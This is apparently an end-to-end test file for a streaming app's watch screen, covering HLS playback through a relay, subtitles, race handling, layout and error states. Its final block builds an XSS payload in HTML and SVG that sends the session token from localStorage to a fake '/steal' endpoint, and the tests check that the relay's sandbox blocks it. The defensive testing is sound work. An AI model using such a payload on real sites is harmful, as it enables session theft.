/*
 * Plays a generated HLS stream on the watch screen, from the provider's episode list through the
 * host's relay to the video element. The fakes serve the episode list, the sources and the stream
 * files, and they record the requests that reach them, which is how the tests see what was
 * fetched. One host and one browser serve the whole run, and registered answers stay in place, so
 * a test that needs other episodes for the same title replaces them. Tests select the provider
 * first and then load the watch address afresh.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser } from 'playwright-core';
import { startHostProcess, type HostProcess } from '../support/host-process';
import { FakeWeb } from '../support/fake-web';
import { startFakeProviders, type FakeProviders } from '../support/fake-providers';
import { launchBrowser, openPage } from '../support/browser';
import { FakeCatalogue } from '../support/fake-catalogue';
import { makeHlsStream } from '../support/hls-stream';
import { callFromPage } from '../support/page-api';

const web = new FakeWeb();
/**
 * Used both as the header named in the source answers and as the one checked on recorded requests,
 * so the two cannot drift apart.
 */
const REFERER = 'https://player.example.test/';
let fakes: FakeProviders;
let browser: Browser;
let host: HostProcess;
/**
 * The same generated files are served under several paths, which lets a request's path tell which
 * episode it was for.
 */
let streamFolder: string;

// The environment file is written after the fakes are in place, and the host can start only once
// that file exists.
beforeAll(async () => {
  await new FakeCatalogue().register(web);
  fakes = await startFakeProviders(web);
  streamFolder = await makeHlsStream();
  host = await startHostProcess({ environmentFile: await web.writeEnvironmentFile() });
  browser = await launchBrowser();
});
// The `?.` covers a set-up that failed before these were assigned. The fake web closes last
// because the host depends on it.
afterAll(async () => {
  await browser?.close();
  await host?.stop();
  await web.close();
});

describe('the watch screen', () => {
  it('lists the provider episodes and plays the chosen one through the relay with the stream headers', async () => {
    // The list is requested by the number at the end of the title's id, so 'frieren-19' asks for
    // 19.
    fakes.kaidoSite.json('/ajax/episode/list/19', {
      status: true,
      html: '<div class="ss-list"><a class="ssl-item ep-item" data-id="101" data-number="1" title="The Journey\'s End"></a><a class="ssl-item ep-item" data-id="102" data-number="2" title="It Didn\'t Have to Be Magic"></a></div>',
    });
    // The path joins the title's id with the `data-id` of the chosen tile: episode 2 has 102,
    // which gives 'frieren-19$episode$102$sub'.
    fakes.api.json('/anime/zoro/watch/frieren-19$episode$102$sub?server=vidcloud', {
      headers: { Referer: REFERER },
      sources: [{ url: `${fakes.files.url}/stream/master.m3u8`, isM3U8: true }],
      subtitles: [{ url: `${fakes.files.url}/stream/en.vtt`, lang: 'English' }],
    });
    fakes.files.folder('/stream/', streamFolder, { referer: REFERER });

    const { page } = await openPage(browser, 900, 500);
    await page.goto(host.openUrl);
    await page.getByTestId('shell').waitFor();
    expect((await callFromPage(page, 'sources.select', { key: 'kaido' }, true)).status).toBe(200);
    await page.goto(`${host.origin}/watch/frieren-19?animeName=Frieren&episode=2`);

    await page.getByTestId('watch-screen').waitFor();
    // A position beyond one second shows that the stream is really playing and not merely loaded.
    await page.waitForFunction(
      () => {
        const video = document.querySelector<HTMLVideoElement>('[data-testid="watch-video"]');
        return video !== null && video.currentTime > 1;
      },
      undefined,
      { timeout: 30_000 },
    );
    await expect(page.getByTestId('watch-episode-line').textContent()).resolves.toBe("Ep 2 - It Didn't Have to Be Magic");

    // The page only ever loaded relay addresses; every stream request reached the host with the Referer.
    const streamRequests = fakes.files.requests.filter((r) => r.path.startsWith('/stream/'));
    // `arrayContaining` ignores order and further segments. It also makes sure the list is not
    // empty, since `every` on the next line would be true for an empty list.
    expect(streamRequests.map((r) => r.path)).toEqual(expect.arrayContaining(['/stream/master.m3u8', '/stream/index.m3u8', '/stream/seg0.ts']));
    expect(streamRequests.every((r) => r.headers.referer === REFERER)).toBe(true);
    const videoSource = await page.evaluate(() => document.querySelector<HTMLVideoElement>('[data-testid="watch-video"]')?.currentSrc ?? '');
    // A 'blob:' source means the video is fed by script and does not point at the stream's
    // address.
    expect(videoSource.startsWith('blob:')).toBe(true);

    // The bars hide five seconds after they were shown; a tap on the picture shows them again.
    const controls = page.getByTestId('watch-controls');
    // The bars can hide between the check and the click, so the click gets a short timeout and the
    // pair is repeated. The loop ends by returning on success or by throwing the third failure.
    const press = async (name: string) => {
      for (let attempt = 1; ; attempt += 1) {
        if ((await controls.getAttribute('data-visible')) === 'false') await controls.click({ position: { x: 200, y: 200 } });
        try {
          return await page.getByRole('button', { name, exact: true }).click({ timeout: 2000 });
        } catch (error) {
          if (attempt === 3) throw error;
        }
      }
    };
    await press('Subtitle');
    await page.getByRole('dialog', { name: 'Subtitle' }).getByText('English').click();
    await page.getByTestId('subtitle-line').filter({ hasText: 'Hello from the stream' }).waitFor();
    // The subtitle file is fetched separately from the video, so its header needs its own check.
    expect(fakes.files.requests.some((r) => r.path === '/stream/en.vtt' && r.headers.referer === REFERER)).toBe(true);

    // With the bars shown, a double tap on the left of the free area seeks ten seconds back, here to the start.
    for (let attempt = 1; ; attempt += 1) {
      if ((await controls.getAttribute('data-visible')) === 'false') await controls.click({ position: { x: 200, y: 200 } });
      // In a window 900 px wide, x = 200 falls in the left part, the side that seeks back.
      await page.mouse.dblclick(200, 250);
      try {
        // Seeking back ten seconds from an early position stops at 0. Playback then passes 1
        // within about a second, but the function is polled on each animation frame by default and
        // catches it. The fallback 9 makes a missing video count as not rewound.
        await page.waitForFunction(() => (document.querySelector<HTMLVideoElement>('[data-testid="watch-video"]')?.currentTime ?? 9) < 1, undefined, { timeout: 2000 });
        break;
      } catch (error) {
        if (attempt === 3) throw error;
      }
    }

    await press('Episodes');
    const panel = page.getByTestId('episodes-panel');
    // A tile's text is the number directly followed by the title, hence '1The'.
    await expect(panel.getByTestId('episode-tile').allTextContents()).resolves.toEqual(["1The Journey's End", "2It Didn't Have to Be Magic"]);
  });

  it('plays the last episode opened whatever order the signing finishes in, and drops the subtitle track with its medium', async () => {
    fakes.kaidoSite.json('/ajax/episode/list/19', {
      status: true,
      html: '<div class="ss-list"><a class="ssl-item ep-item" data-id="101" data-number="1" title="One"></a><a class="ssl-item ep-item" data-id="102" data-number="2" title="Two"></a></div>',
    });
    // In the path below, `$${episode}` is a literal dollar sign followed by the value, so '101'
    // gives '$episode$101$sub'.
    for (const [episode, folder] of [['101', 'first'], ['102', 'second']] as const) {
      fakes.api.json(`/anime/zoro/watch/frieren-19$episode$${episode}$sub?server=vidcloud`, {
        headers: { Referer: REFERER },
        sources: [{ url: `${fakes.files.url}/${folder}/master.m3u8`, isM3U8: true }],
        subtitles: [{ url: `${fakes.files.url}/${folder}/en.vtt`, lang: 'English' }],
      });
      fakes.files.folder(`/${folder}/`, streamFolder, { referer: REFERER });
    }

    const { page } = await openPage(browser, 900, 500);
    await page.goto(host.openUrl);
    await page.getByTestId('shell').waitFor();
    expect((await callFromPage(page, 'sources.select', { key: 'kaido' }, true)).status).toBe(200);
    await page.goto(`${host.origin}/watch/frieren-19?animeName=Frieren&episode=1`);
    // Here a missing video counts as position 0, so the wait goes on until one exists and has
    // moved.
    const playing = () =>
      page.waitForFunction(() => (document.querySelector<HTMLVideoElement>('[data-testid="watch-video"]')?.currentTime ?? 0) > 0.5, undefined, { timeout: 30_000 });
    await playing();

    const controls = page.getByTestId('watch-controls');
    const press = async (name: string) => {
      if ((await controls.getAttribute('data-visible')) === 'false') await controls.click({ position: { x: 200, y: 200 } });
      await page.getByRole('button', { name, exact: true }).click();
    };
    await press('Subtitle');
    await page.getByRole('dialog', { name: 'Subtitle' }).getByText('English').click();
    await page.getByTestId('subtitle-line').filter({ hasText: 'Hello from the stream' }).waitFor();
    // Counts track elements inside the video, so a track left over from an earlier medium would
    // show up.
    const tracks = () => page.evaluate(() => document.querySelectorAll('[data-testid="watch-video"] track').length);
    expect(await tracks()).toBe(1);

    // The second episode's signing is held back until after the first episode has been opened again.
    await page.route(/playback\.sign/, async (route) => {
      // Only signing requests that name the second episode's folder are delayed. The first
      // episode's go through at once and overtake them.
      if (route.request().postData()?.includes('/second/')) await new Promise((resolve) => setTimeout(resolve, 1500));
      await route.continue();
    });
    const firstOpens = () => fakes.files.requests.filter((r) => r.path === '/first/index.m3u8').length;
    // The first opening has already fetched this playlist, so only an increase proves that the
    // episode was opened again.
    const opensBefore = firstOpens();
    await press('Episodes');
    const tiles = page.getByTestId('episode-tile');
    // `nth` counts from 0, so this is the second episode and `nth(0)` the first.
    await tiles.nth(1).click();
    // Gives the second episode time to ask for its signature before the first is chosen again.
    // Without the pause there might be no late answer to test.
    await page.waitForTimeout(300);
    await tiles.nth(0).click();
    // With the 300 ms before it, this outlasts the 1500 ms hold, so the late answer has arrived by
    // the time the checks run.
    await page.waitForTimeout(2500);
    await playing();

    expect(firstOpens()).toBeGreaterThan(opensBefore);
    // Neither the second episode's media playlist nor a segment may be requested, which shows that
    // the late signature was dropped and not played briefly.
    expect(fakes.files.requests.some((r) => r.path === '/second/index.m3u8' || r.path.startsWith('/second/seg'))).toBe(false);
    // The subtitle chosen earlier belonged to the replaced medium, so reopening the same episode
    // starts without a track.
    expect(await tracks()).toBe(0);
    await expect(page.getByTestId('subtitle-line').textContent()).resolves.toBe('');
  });

  it('fits the bars on a phone held upright: the buttons side by side and the subtitle line clear of the top bar', async () => {
    fakes.kaidoSite.json('/ajax/episode/list/19', {
      status: true,
      html: '<div class="ss-list"><a class="ssl-item ep-item" data-id="101" data-number="1" title="One"></a></div>',
    });
    fakes.api.json('/anime/zoro/watch/frieren-19$episode$101$sub?server=vidcloud', {
      headers: { Referer: REFERER },
      sources: [{ url: `${fakes.files.url}/upright/master.m3u8`, isM3U8: true }],
      subtitles: [{ url: `${fakes.files.url}/upright/en.vtt`, lang: 'English' }],
    });
    fakes.files.folder('/upright/', streamFolder, { referer: REFERER });

    const { page } = await openPage(browser, 390, 844);
    await page.goto(host.openUrl);
    await page.getByTestId('shell').waitFor();
    expect((await callFromPage(page, 'sources.select', { key: 'kaido' }, true)).status).toBe(200);
    await page.goto(`${host.origin}/watch/frieren-19?animeName=Frieren&episode=1`);
    await page.getByTestId('watch-screen').waitFor();
    const controls = page.getByTestId('watch-controls');
    const press = async (name: string) => {
      // The tap is placed for this narrower window, and is needed only when the bars have hidden
      // themselves.
      if ((await controls.getAttribute('data-visible')) === 'false') await controls.click({ position: { x: 100, y: 110 } });
      await page.getByRole('button', { name, exact: true }).click();
    };
    await press('Subtitle');
    await page.getByRole('dialog', { name: 'Subtitle' }).getByText('English').click();
    await page.getByTestId('subtitle-line').filter({ hasText: 'Hello from the stream' }).waitFor();
    await page.getByRole('dialog', { name: 'Subtitle' }).waitFor({ state: 'detached' });
    // The bars may have hidden while the subtitle was loading, and the measurements below need
    // them shown.
    if ((await controls.getAttribute('data-visible')) === 'false') await controls.click({ position: { x: 100, y: 110 } });
    // The line moves with the bars over 300 ms.
    await page.waitForTimeout(400);

    const box = async (name: string) => (await page.getByRole('button', { name, exact: true }).boundingBox())!;
    // The names are in their expected order from left to right, and `Promise.all` keeps it for the
    // comparison.
    const row = await Promise.all(['Lock', 'Subbed', 'vidcloud', 'Source', 'Subtitle'].map(box));
    // Each button must start at or after the right edge of the one before: a button at x = 10 that
    // is 40 wide allows the next from 50 on.
    for (let i = 1; i < row.length; i += 1) expect(row[i]!.x, `button ${i}`).toBeGreaterThanOrEqual(row[i - 1]!.x + row[i - 1]!.width);
    expect(row.at(-1)!.x + row.at(-1)!.width).toBeLessThanOrEqual(390);
    // `toJSON` turns the rectangles into plain objects that can be handed from the page to the
    // test. The bars come in document order, top bar first.
    const [topBar, bottomBar] = await page.locator('.watch-bar').evaluateAll((bars) => bars.map((bar) => bar.getBoundingClientRect().toJSON() as DOMRect));
    const line = (await page.getByTestId('subtitle-line').boundingBox())!;
    // The line has to lie wholly between the bars: its top not above the lower edge of the top
    // bar, its bottom not below the upper edge of the bottom bar.
    expect(line.y).toBeGreaterThanOrEqual(topBar!.bottom);
    expect(line.y + line.height).toBeLessThanOrEqual(bottomBar!.top);
  });
});

describe('an episode whose stream fails', () => {
  // Builds five tiles with the ids 301 to 305, which match the paths that `watchPath` makes:
  // episode 2 gives '$episode$302$sub'.
  const EPISODES =
    '<div class="ss-list">' +
    [1, 2, 3, 4, 5].map((n) => `<a class="ssl-item ep-item" data-id="30${n}" data-number="${n}" title="Part ${n}"></a>`).join('') +
    '</div>';
  const watchPath = (episode: number) => `/anime/zoro/watch/tower-30$episode$30${episode}$sub?server=vidcloud`;
  // The HTML case accepts two wordings, because either loading or playing may be reported as the
  // step that failed.
  const CASES = [
    { failure: 'a playlist that answers 404', episode: 2, text: /^The stream could not be loaded/ },
    { failure: 'a playlist that answers HTML', episode: 3, text: /^The stream could not be (loaded|played)/ },
    { failure: 'sources that answer 500', episode: 4, text: /^Failed to load stream: / },
    { failure: 'no sources', episode: 5, text: /^No sources found\.$/ },
  ] as const;

  // These answers need `fakes` and `streamFolder`, which the outer hook fills in. The body of
  // `describe` runs earlier, while tests are being collected, so they cannot be registered there.
  beforeAll(() => {
    fakes.kaidoSite.json('/ajax/episode/list/30', { status: true, html: EPISODES });
    fakes.api.json(watchPath(1), { headers: { Referer: REFERER }, sources: [{ url: `${fakes.files.url}/tower/master.m3u8`, isM3U8: true }], subtitles: [] });
    fakes.files.folder('/tower/', streamFolder, { referer: REFERER });
    // No answer is registered under '/gone/', which provides the 404 for this case.
    fakes.api.json(watchPath(2), { sources: [{ url: `${fakes.files.url}/gone/master.m3u8`, isM3U8: true }], subtitles: [] });
    fakes.files.html('/page/master.m3u8', '<!doctype html><html><body>Not a playlist</body></html>');
    fakes.api.json(watchPath(3), { sources: [{ url: `${fakes.files.url}/page/master.m3u8`, isM3U8: true }], subtitles: [] });
    fakes.api.json(watchPath(4), { message: 'upstream exploded' }, 500);
    fakes.api.json(watchPath(5), { sources: [], subtitles: [] });
  });

  it.each(CASES)('($failure) says so in the top bar, stops the spinner and leaves the player black at 00:00', async ({ episode, text }) => {
    const { page } = await openPage(browser, 900, 500);
    await page.goto(host.openUrl);
    await page.getByTestId('shell').waitFor();
    expect((await callFromPage(page, 'sources.select', { key: 'kaido' }, true)).status).toBe(200);
    // Starting on the working episode gives the player a picture, a position and a duration that
    // the failure then has to clear.
    await page.goto(`${host.origin}/watch/tower-30?animeName=Tower&episode=1`);
    // The first episode plays to its end, so its time would show if the failed episode kept it.
    await page.waitForFunction(() => document.querySelector<HTMLVideoElement>('[data-testid="watch-video"]')?.ended === true, undefined, { timeout: 30_000 });

    const controls = page.getByTestId('watch-controls');
    if ((await controls.getAttribute('data-visible')) === 'false') await controls.click({ position: { x: 200, y: 200 } });
    await page.getByRole('button', { name: 'Episodes', exact: true }).click();
    // Tiles are counted from 0 and episodes from 1.
    await page.getByTestId('episode-tile').nth(episode - 1).click();

    const failure = page.getByTestId('watch-failure');
    await expect.poll(() => failure.textContent(), { timeout: 20_000 }).toMatch(text);
    // The line must name the episode that was asked for, even though it never played.
    await expect(page.getByTestId('watch-episode-line').textContent()).resolves.toBe(`Ep ${episode} - Part ${episode}`);
    await expect.poll(() => controls.getByRole('progressbar').count()).toBe(0);
    await expect(page.getByTestId('watch-position').textContent()).resolves.toBe('00:00');
    await expect(page.getByTestId('watch-duration').textContent()).resolves.toBe('00:00');
    // No picture: the element holds no frame of the previous episode.
    await expect(page.evaluate(() => document.querySelector<HTMLVideoElement>('[data-testid="watch-video"]')?.readyState)).resolves.toBe(0);
  });
});

/** What a hostile stream host would run on the app's origin: mark the page, keep a value, send the session away. */
const payload = (steal: string) =>
  `document.title = 'ran'; localStorage.setItem('relayed-script', 'ran');` +
  ` new Image().src = '${steal}?' + encodeURIComponent(localStorage.getItem('velmora.session'));`;

describe('a relayed document', () => {
  it.each([
    ['an HTML page', '/evil.html', 'text/html; charset=utf-8', (steal: string) => `<!doctype html><title>page</title><script>${payload(steal)}</script>`],
    [
      'an SVG picture',
      '/evil.svg',
      'image/svg+xml',
      (steal: string) => `<svg xmlns="http://www.w3.org/2000/svg"><title>page</title><script>${payload(steal)}</script></svg>`,
    ],
  ])('runs no script on the app origin when %s is opened in a tab', async (_kind, path, contentType, body) => {
    // The body is built here because the address the script reports to is known only once the
    // fakes are running.
    fakes.files.answer(path, { body: body(`${fakes.files.url}/steal`), contentType });
    const { page, context } = await openPage(browser, 1280, 800);
    try {
      await page.goto(host.openUrl);
      await page.getByTestId('shell').waitFor();
      // The signed address is a path on the host, so the origin is put in front of it before it is
      // opened.
      const signed = await callFromPage<{ result: { data: { url: string } } }>(page, 'playback.sign', { url: `${fakes.files.url}${path}` }, true);
      expect(signed.status).toBe(200);

      const opened = await page.goto(`${host.origin}${signed.body.result.data.url}`);
      // A refused document would pass the checks below without testing anything, so it must really
      // have been delivered.
      expect(opened?.status()).toBe(200);
      // Leaves time for a script to run and for its image request to arrive before their absence
      // is checked.
      await page.waitForTimeout(500);
      expect(await page.title()).not.toBe('ran');
      expect(fakes.files.requests.some((request) => request.path.startsWith('/steal'))).toBe(false);

      // Storage is read from an ordinary page of the same origin, since a sandboxed document has
      // an opaque origin and cannot reach it.
      await page.goto(host.origin);
      expect(await page.evaluate(() => localStorage.getItem('relayed-script'))).toBeNull();
      // The `sandbox` directive blocks scripts unless it is given 'allow-scripts'. This line
      // checks only that the directive is present, and the checks above cover its effect.
      expect(opened?.headers()['content-security-policy']).toContain('sandbox');
    } finally {
      // The context is closed even after a failure, so nothing stored by this case remains for the
      // next one.
      await context.close();
    }
  });
});
